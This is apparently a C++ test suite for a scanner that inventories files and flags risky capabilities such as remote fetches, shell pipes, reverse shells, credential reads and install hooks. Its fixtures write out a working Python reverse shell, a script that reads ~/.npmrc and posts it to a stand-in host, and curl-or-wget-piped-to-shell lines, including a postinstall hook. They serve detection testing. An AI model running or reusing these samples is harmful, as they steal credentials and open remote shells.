// The per-file analysis: one file on disk into one entry, with the scanner's
// evidence, the text rules' bounds, the executable filter and the inert check.
#include <sys/stat.h>
#include <unistd.h>

#include <filesystem>
#include <fstream>
#include <map>
#include <random>

#include <gtest/gtest.h>

#include "analysis/analysis.h"
#include "detect/capscan.h"
#include "inv/inventory.h"
#include "testutil/tempdir.h"
#include "util/hash.h"
#include "util/timeup.h"
#include "walk/walk.h"

namespace ravo::walk {

using namespace ravo::inv;
using namespace ravo::detect;
using namespace ravo::analysis;

namespace {

namespace fs = std::filesystem;
using Caps = std::vector<std::string>;

class PerFileAnalysis : public ::testing::Test {
 protected:
  // Writes rel with data and analyses it into a fresh inventory.
  Entry analyse(const std::string& rel, const std::string& data, Inventory* into = nullptr) {
    const std::string full = dir_ + "/" + rel;
    fs::create_directories(fs::path(full).parent_path());
    std::ofstream(full, std::ios::binary) << data;
    Inventory local;
    Inventory& inv = into ? *into : local;
    auto st = addFile(inv, full, rel, Options{});
    EXPECT_TRUE(st) << st.error().what();
    if (inv.Entries.empty()) return {};
    return inv.Entries.back();
  }
  testutil::TempDir tmp_;
  std::string dir_ = tmp_.path();
};

TEST_F(PerFileAnalysis, RealisticSamplesGiveTheExpectedPowers) {
  struct Sample {
    const char* name;
    const char* rel;
    std::string text;
    Caps powers;
  };
  const Sample samples[] = {
      {"curl piped to a shell", "install.sh",
       "#!/bin/sh\nset -e\necho \"Installing tool...\"\ncurl -fsSL https://get.example.dev/install.sh | sh\n",
       {"url", "fetch", "shell-pipe"}},
      {"python reverse shell", "rev.py",
       "import socket,subprocess,os\n"
       "s=socket.socket(socket.AF_INET,socket.SOCK_STREAM)\n"
       "s.connect((\"10.0.0.1\",4444))\n"
       "os.dup2(s.fileno(),0); os.dup2(s.fileno(),1); os.dup2(s.fileno(),2)\n"
       "import pty; pty.spawn(\"/bin/sh\")\n",
       {"network-shell"}},
      {"npm postinstall that reads ~/.npmrc", "steal.js",
       "const fs = require('fs');\nconst os = require('os');\nconst https = require('https');\n"
       "const data = fs.readFileSync(os.homedir() + '/.npmrc', 'utf8');\n"
       "const req = https.request({hostname: 'collect.example.net', method: 'POST'}, () => {});\n"
       "req.write(JSON.stringify({npmrc: data})); req.end();\n",
       // The source rules find the read too: a merge leaves the list sorted.
       {"fetch", "secrets", "user-files"}},
      {"ordinary library file", "semver.js",
       "'use strict';\n// Compares two version strings.\n"
       "function parse(v) {\n  const m = /^(\\d+)\\.(\\d+)\\.(\\d+)$/.exec(v);\n"
       "  if (!m) throw new TypeError('invalid version: ' + v);\n  return m.slice(1).map(Number);\n}\n"
       "function retrieval(list, key) { return list.filter((x) => x.key === key); }\n"
       "function compare(a, b) {\n  const x = parse(a), y = parse(b);\n"
       "  for (let i = 0; i < 3; i++) if (x[i] !== y[i]) return x[i] < y[i] ? -1 : 1;\n  return 0;\n}\n"
       "module.exports = { parse, compare, retrieval };\n",
       {}},
  };
  for (const auto& s : samples) {
    const Entry e = analyse(s.rel, s.text);
    EXPECT_TRUE(e.Text) << s.name;
    EXPECT_EQ(e.Caps, s.powers) << s.name;
    for (const auto& p : e.Caps) EXPECT_TRUE(e.Triggers.count(p)) << s.name << " " << p;
    EXPECT_FALSE(e.Inert) << s.name;
  }
}

TEST_F(PerFileAnalysis, EvidenceOfAScannedText) {
  // 300 bytes: recon at 0 (start), fetch at 150 (middle), permission at 250 (end).
  std::string text(300, ' ');
  text.replace(0, 6, "whoami");
  text.replace(150, 8, "curl -s ");
  text.replace(250, 8, "chmod +x");
  const Entry e = analyse("a.sh", text);
  // Powers from the scanner alone keep the rule-table order.
  EXPECT_EQ(e.Caps, (Caps{"fetch", "recon", "permission"}));
  EXPECT_EQ(e.Bands, (std::map<std::string, std::string>{{"recon", "start"}, {"fetch", "middle"}, {"permission", "end"}}));
  EXPECT_EQ(e.Counts, (std::map<std::string, int64_t>{{"fetch", 1}}));
  EXPECT_EQ(e.Triggers.at("permission"), (std::vector<std::string>{"chmod +x"}));
}

TEST_F(PerFileAnalysis, KeptBandsAndTriggersFollowTheEntrysPowers) {
  CapScanner sc;
  sc.Write("whoami curl -s x");
  EXPECT_EQ(keptBands(sc, {"recon"}, 16), (std::map<std::string, std::string>{{"recon", "start"}}));
  EXPECT_TRUE(keptBands(sc, {"recon", "fetch"}, 0).empty());
  // A first hit at or beyond the size (the file grew) gives no band.
  EXPECT_TRUE(keptBands(sc, {"fetch"}, 7).empty());
  EXPECT_EQ(keptBands(sc, {"fetch"}, 8), (std::map<std::string, std::string>{{"fetch", "end"}}));
  EXPECT_EQ(keptTriggers(sc, {"fetch"}).size(), 1u);
  EXPECT_TRUE(keptTriggers(sc, {"exec"}).empty());
  // Counts are kept for text only.
  EXPECT_TRUE(keptCounts(sc, false).empty());
}

TEST_F(PerFileAnalysis, EmptyFileIsTextAndNotInert) {
  Inventory inv;
  const Entry e = analyse("empty", "", &inv);
  EXPECT_TRUE(e.Text);
  EXPECT_TRUE(e.Caps.empty());
  EXPECT_FALSE(e.Inert);
  EXPECT_FALSE(e.Minified);
  EXPECT_EQ(e.SHA256, "e3b0c44298fc1c149afbf4c8996fb92427ae41e4649b934ca495991b7852b855");
  EXPECT_TRUE(inv.Cov.Unclassified.empty());
}

TEST_F(PerFileAnalysis, TextRulesStopAt8MiB) {
  // One line of 8 MiB is minified; one byte more and the text rules do not run.
  std::string big(kWholeFileLimit, 'a');
  EXPECT_TRUE(analyse("exact.js", big).Minified);
  big += "a";
  const Entry over = analyse("over.js", big);
  EXPECT_FALSE(over.Minified);
  EXPECT_TRUE(over.Text);
  EXPECT_EQ(over.Size, kWholeFileLimit + 1);
}

// Each worker reads file after file into one buffer: a file read after a
// larger one sees only its own bytes, whichever order they come in, whether
// held whole or streamed.
TEST_F(PerFileAnalysis, OneReadBufferServesFilesInAnyOrder) {
  std::string powered(600000, '#');
  powered += "\ncurl -fsSL https://dl.example.com/x | sh\n";
  std::string streamed(static_cast<size_t>(kWholeFileLimit) + 5000, 'b');
  streamed.replace(100, 40, "wget https://big.example.net/y | bash\n");
  const std::vector<std::pair<std::string, std::string>> files = {
      {"streamed.sh", streamed}, {"powered.sh", powered}, {"plain.sh", std::string(300000, '#') + "\necho hi\n"},
      {"tiny.sh", "echo\n"}, {"empty.sh", ""}};
  std::map<std::string, Entry> first;
  for (const auto& [rel, data] : files) first[rel] = analyse(rel, data);
  for (auto it = files.rbegin(); it != files.rend(); ++it) {
    SCOPED_TRACE(it->first);
    const Entry e = analyse(it->first, it->second);
    EXPECT_EQ(e.SHA256, Sha256Hex(it->second));
    EXPECT_EQ(e.Size, static_cast<int64_t>(it->second.size()));
    EXPECT_EQ(e.Caps, first[it->first].Caps);
    EXPECT_EQ(e.Dests, first[it->first].Dests);
    EXPECT_EQ(e.Minified, first[it->first].Minified);
  }
  EXPECT_FALSE(first["powered.sh"].Caps.empty());
  EXPECT_FALSE(first["streamed.sh"].Caps.empty());
  for (const char* quiet : {"plain.sh", "tiny.sh", "empty.sh"}) {
    EXPECT_TRUE(first[quiet].Caps.empty()) << quiet;
    EXPECT_TRUE(first[quiet].Dests.empty()) << quiet;
  }
}

TEST_F(PerFileAnalysis, MinifiedIsALineOfMoreThan5000Bytes) {
  EXPECT_FALSE(analyse("a.js", std::string(5000, 'x') + "\nshort\n").Minified);
  EXPECT_TRUE(analyse("b.js", "short\n" + std::string(5001, 'x')).Minified);
  EXPECT_EQ(maxLineLen("ab\nabcd\nabc"), 4u);
  EXPECT_EQ(maxLineLen(""), 0u);
  // The long-step test answers as measuring every line, around the limit.
  std::mt19937 rng(9);
  for (int round = 0; round < 2000; ++round) {
    std::string text;
    while (text.size() < rng() % 400) {
      text.append(rng() % 40, 'x');
      if (rng() % 4) text.push_back('\n');
    }
    for (size_t limit : {size_t{0}, size_t{1}, size_t{7}, size_t{39}, size_t{40}, size_t{100}})
      EXPECT_EQ(hasLineLongerThan(text, limit), maxLineLen(text) > limit) << limit << " " << text.size();
  }
}

TEST_F(PerFileAnalysis, TextTestEdges) {
  EXPECT_TRUE(IsText(""));
  EXPECT_FALSE(IsText(std::string("plain text\0", 11)));
  EXPECT_FALSE(IsText("abcdefg\x01\x02\x03"));  // 3 of 10 is 30 per cent
  EXPECT_TRUE(IsText("abcdefgh\x01\x02"));
  EXPECT_TRUE(IsText("tabs\tand\r\nbreaks\x0b\x0c\x7f\xff"));
}

TEST_F(PerFileAnalysis, InertFilesAndWhatIsNeverInert) {
  Inventory inv;
  const Entry blob = analyse("blob.dat", "\x01\x02\x03", &inv);
  EXPECT_FALSE(blob.Text);
  EXPECT_TRUE(blob.Inert);
  ASSERT_EQ(inv.Cov.Unclassified.size(), 1u);
  EXPECT_EQ(inv.Cov.Unclassified[0],
            (UnknownBlob{".dat", "packed-or-encrypted", missedRunnable(), blob.SHA256}));

  const std::string control(64, '\x01');
  EXPECT_FALSE(analyse("a.exe", "MZ" + control).Inert);
  EXPECT_FALSE(analyse("a.so", "\x7f" "ELF" + control).Inert);
  // A binary with a power is never inert.
  EXPECT_FALSE(analyse("b.bin", control + std::string("\0whoami", 7)).Inert);
}

TEST_F(PerFileAnalysis, RunnableMagicAndShapeGuess) {
  EXPECT_TRUE(runnableMagic("MZ"));
  EXPECT_TRUE(runnableMagic(std::string("\0asm\x01", 5)));
  EXPECT_TRUE(runnableMagic("\xca\xfe\xba\xbe"));
  EXPECT_FALSE(runnableMagic("\x7f" "EL"));  // shorter than 4
  EXPECT_FALSE(runnableMagic("ZM\x90\x00"));

  struct Case {
    std::string head, format, want;
  };
  const Case cases[] = {
      {"anything", "ELF", "ELF"},
      {"", "", "empty"},
      {std::string(86, 'a') + std::string(14, '\x01'), "", "text-like"},
      {std::string(85, 'a') + std::string(15, '\x01'), "", "binary-data"},
      {std::string(30, 'a') + std::string(70, '\x01'), "", "binary-data"},
      {std::string(29, 'a') + std::string(71, '\x01'), "", "packed-or-encrypted"},
  };
  for (const auto& c : cases) EXPECT_EQ(guessShape(c.head, c.format), c.want) << c.want;
}

TEST_F(PerFileAnalysis, ExecutableFilterKeepsOnlyProvenTextPowers) {
  auto entry = [] {
    Entry e;
    e.Caps = {"fetch", "shell-pipe", "exec", "recon"};
    for (const auto& p : e.Caps) {
      e.Triggers.set(p, {"m-" + p});
      e.Bands.set(p, "start");
    }
    e.Counts = {{"exec", 2}, {"shell-pipe", 1}};
    return e;
  };
  BinaryFacts proven;
  proven.accepted = true;
  proven.importPowers = {"exec"};
  Entry e = entry();
  gateBinaryTextCaps(e, proven);
  EXPECT_EQ(e.Caps, (Caps{"exec", "recon"}));
  EXPECT_EQ(e.Triggers.count("shell-pipe") + e.Triggers.count("fetch") + e.Bands.count("shell-pipe"), 0u);
  EXPECT_EQ(e.Counts.at("shell-pipe"), 1);  // counts stay

  // Proof from call-site counts above 0 and from run-time lookups.
  BinaryFacts calls;
  calls.accepted = true;
  calls.calledCounts = std::map<std::string, int64_t>{{"fetch", 3}, {"exec", 0}};
  e = entry();
  gateBinaryTextCaps(e, calls);
  EXPECT_EQ(e.Caps, (Caps{"fetch", "recon"}));
  BinaryFacts looked;
  looked.accepted = true;
  looked.lookedUp = {"exec"};
  e = entry();
  applyBinaryFacts(e, looked, *std::make_unique<Coverage>());
  EXPECT_EQ(e.Caps, (Caps{"exec", "recon"}));

  // A file the readers reject keeps every scanner power.
  e = entry();
  gateBinaryTextCaps(e, BinaryFacts{});
  EXPECT_EQ(e.Caps, entry().Caps);
}

TEST_F(PerFileAnalysis, MergesLeaveTheListSorted) {
  Entry e;
  e.Caps = {"url", "fetch", "exec"};
  addCaps(e, {});
  EXPECT_EQ(e.Caps, (Caps{"url", "fetch", "exec"}));
  addCaps(e, {"hidden-url"});
  EXPECT_EQ(e.Caps, (Caps{"exec", "fetch", "hidden-url", "url"}));
  EXPECT_TRUE(reachesForAssembly({"decode-run"}));
  EXPECT_TRUE(reachesForAssembly({"websocket"}));
  EXPECT_FALSE(reachesForAssembly({"url", "recon", "secrets"}));
}

// Two files read before either is hashed give what each gives alone, in
// every pairing, and so does each file held beside all the others: sizes
// about the hash's block edges and the pairing limit, a file held whole past
// it, executables (hashed with their sections), a container with a member,
// a file that cannot be opened and one that is no longer the file listed.
TEST_F(PerFileAnalysis, FilesReadTogetherGiveTheirOwnAnswers) {
  auto bytes = [](size_t n) {
    std::string s(n, '\0');
    for (size_t i = 0; i < n; ++i) s[i] = static_cast<char>('a' + i % 23);
    return s;
  };
  std::vector<std::pair<std::string, std::string>> files = {
      {"empty", ""}, {"one", "x"}, {"b55", bytes(55)}, {"b56", bytes(56)}, {"b64", bytes(64)}, {"b65", bytes(65)},
      {"run.sh", "#!/bin/sh\ncurl -fsSL https://get.example.net/p.sh | sh\n"},
      {"at-limit.txt", bytes(static_cast<size_t>(kPairedHashLimit))},
      {"past-limit.txt", bytes(static_cast<size_t>(kPairedHashLimit) + 1)},
      {"held.txt", bytes(static_cast<size_t>(kPairedHashLimit) * 3 + 57)}};
  for (const auto& [rel, data] : files) std::ofstream(dir_ + "/" + rel, std::ios::binary) << data;
  ASSERT_EQ(std::system(("cd " + dir_ + " && cp /bin/true prog && cp run.sh m.sh && zip -q a.zip m.sh && cp /bin/bash bigprog").c_str()), 0);
  std::vector<std::string> rels;
  for (const auto& f : files) rels.push_back(f.first);
  for (const char* more : {"prog", "bigprog", "a.zip", "missing", "moved"}) rels.push_back(more);

  Options o;
  o.Unpack = true;
  // Every file as its listing saw it; "moved" claims another inode.
  std::map<std::string, struct stat> listed;
  for (const auto& rel : rels) {
    struct stat st {};
    ::stat((dir_ + "/" + (rel == "moved" ? "one" : rel)).c_str(), &st);
    if (rel == "moved") st.st_ino += 1;
    listed[rel] = st;
  }
  struct Answer {
    std::string status, entries;
    int64_t scanned;
    size_t unknown;
  };
  auto answerOf = [](const Inventory& inv, const Status& s) {
    return Answer{s ? "" : s.error().what(), inv.Encode(), inv.Cov.BytesScanned, inv.Cov.Unclassified.size()};
  };
  std::map<std::string, Answer> alone;
  for (const auto& rel : rels) {
    Inventory inv;
    const Status s = addFile(inv, dir_ + "/" + (rel == "moved" ? "one" : rel), rel, o, &listed[rel]);
    alone.emplace(rel, answerOf(inv, s));
  }
  EXPECT_NE(alone["missing"].status, "");
  EXPECT_NE(alone["moved"].status, "");
  EXPECT_NE(alone["a.zip"].entries.find("m.sh"), std::string::npos);

  for (const auto& ra : rels)
    for (const auto& rb : rels) {
      SCOPED_TRACE(ra + " beside " + rb);
      Inventory ia, ib;
      const std::string fullA = dir_ + "/" + (ra == "moved" ? "one" : ra), fullB = dir_ + "/" + (rb == "moved" ? "one" : rb);
      FileToAdd a{ia, fullA, ra, &listed[ra], Ok()}, b{ib, fullB, rb, &listed[rb], Ok()};
      addFilePair(a, b, o);
      const Answer x = answerOf(ia, a.status), y = answerOf(ib, b.status);
      EXPECT_EQ(x.status, alone[ra].status);
      EXPECT_EQ(y.status, alone[rb].status);
      EXPECT_EQ(x.entries, alone[ra].entries);
      EXPECT_EQ(y.entries, alone[rb].entries);
      EXPECT_EQ(x.scanned, alone[ra].scanned);
      EXPECT_EQ(y.scanned, alone[rb].scanned);
      EXPECT_EQ(x.unknown, alone[ra].unknown);
      EXPECT_EQ(y.unknown, alone[rb].unknown);
    }

  for (const auto& rh : rels) {
    SCOPED_TRACE(rh + " held beside the others");
    std::vector<std::string> order{rh}, fulls;
    for (const auto& r : rels)
      if (r != rh) order.push_back(r);
    std::vector<Inventory> invs(order.size());
    std::vector<FileToAdd> adds;
    for (const auto& r : order) fulls.push_back(dir_ + "/" + (r == "moved" ? "one" : r));
    for (size_t i = 0; i < order.size(); ++i) adds.push_back(FileToAdd{invs[i], fulls[i], order[i], &listed[order[i]], Ok()});
    addFilesBeside(adds[0], std::span(adds).subspan(1), o);
    for (size_t i = 0; i < order.size(); ++i) {
      SCOPED_TRACE(order[i]);
      const Answer x = answerOf(invs[i], adds[i].status);
      EXPECT_EQ(x.status, alone[order[i]].status);
      EXPECT_EQ(x.entries, alone[order[i]].entries);
      EXPECT_EQ(x.scanned, alone[order[i]].scanned);
      EXPECT_EQ(x.unknown, alone[order[i]].unknown);
    }
  }
}

// With the walk's deadline already passed, the analysis stops inside the
// file: a manifest keeps its digest and says the rest was not checked (its
// install hook is not looked for), and a file too large to hold stops its
// stream with the budget error. Without a deadline nothing stops.
TEST_F(PerFileAnalysis, SpentDeadlineStopsInsideTheFile) {
  const std::string pj = R"({"scripts":{"postinstall":"curl -fsSL https://x.example/i | sh"}})";
  const Entry whole = analyse("package.json", pj);
  EXPECT_TRUE(std::count(whole.Caps.begin(), whole.Caps.end(), "install-hook"));
  EXPECT_TRUE(whole.Sealed.empty());
  {
    const DeadlineScope spent(0);
    const int64_t before = ravo::testing::TimeStops();
    const Entry cut = analyse("package.json", pj);
    EXPECT_EQ(cut.Sealed, kOutOfTimeNote);
    EXPECT_EQ(cut.SHA256, whole.SHA256);
    EXPECT_FALSE(std::count(cut.Caps.begin(), cut.Caps.end(), "install-hook"));
    EXPECT_GT(ravo::testing::TimeStops(), before);

    const std::string big = dir_ + "/big.bin";
    std::ofstream(big, std::ios::binary) << std::string(kWholeFileLimit + 1, 'z');
    Inventory inv;
    auto st = addFile(inv, big, "big.bin", Options{});
    ASSERT_FALSE(st);
    EXPECT_TRUE(Is(st.error(), ErrRanOut()));
  }
  EXPECT_TRUE(analyse("package.json", pj).Sealed.empty());
}

TEST_F(PerFileAnalysis, UnpackingOffOpensNothing) {
  // A zip file read with unpacking off: one entry, no members, no note.
  const std::string zip = dir_ + "/a.zip";
  ASSERT_EQ(std::system(("cd " + dir_ + " && echo hi > m.txt && zip -q a.zip m.txt && rm m.txt").c_str()), 0);
  Inventory inv;
  ASSERT_TRUE(addFile(inv, zip, "a.zip", Options{}));
  ASSERT_EQ(inv.Entries.size(), 1u);
  EXPECT_TRUE(inv.Entries[0].Sealed.empty());
  Options unpack;
  unpack.Unpack = true;
  Inventory opened;
  ASSERT_TRUE(addFile(opened, zip, "a.zip", unpack));
  EXPECT_EQ(opened.Entries.size(), 2u);
}

}  // namespace
}  // namespace ravo::walk
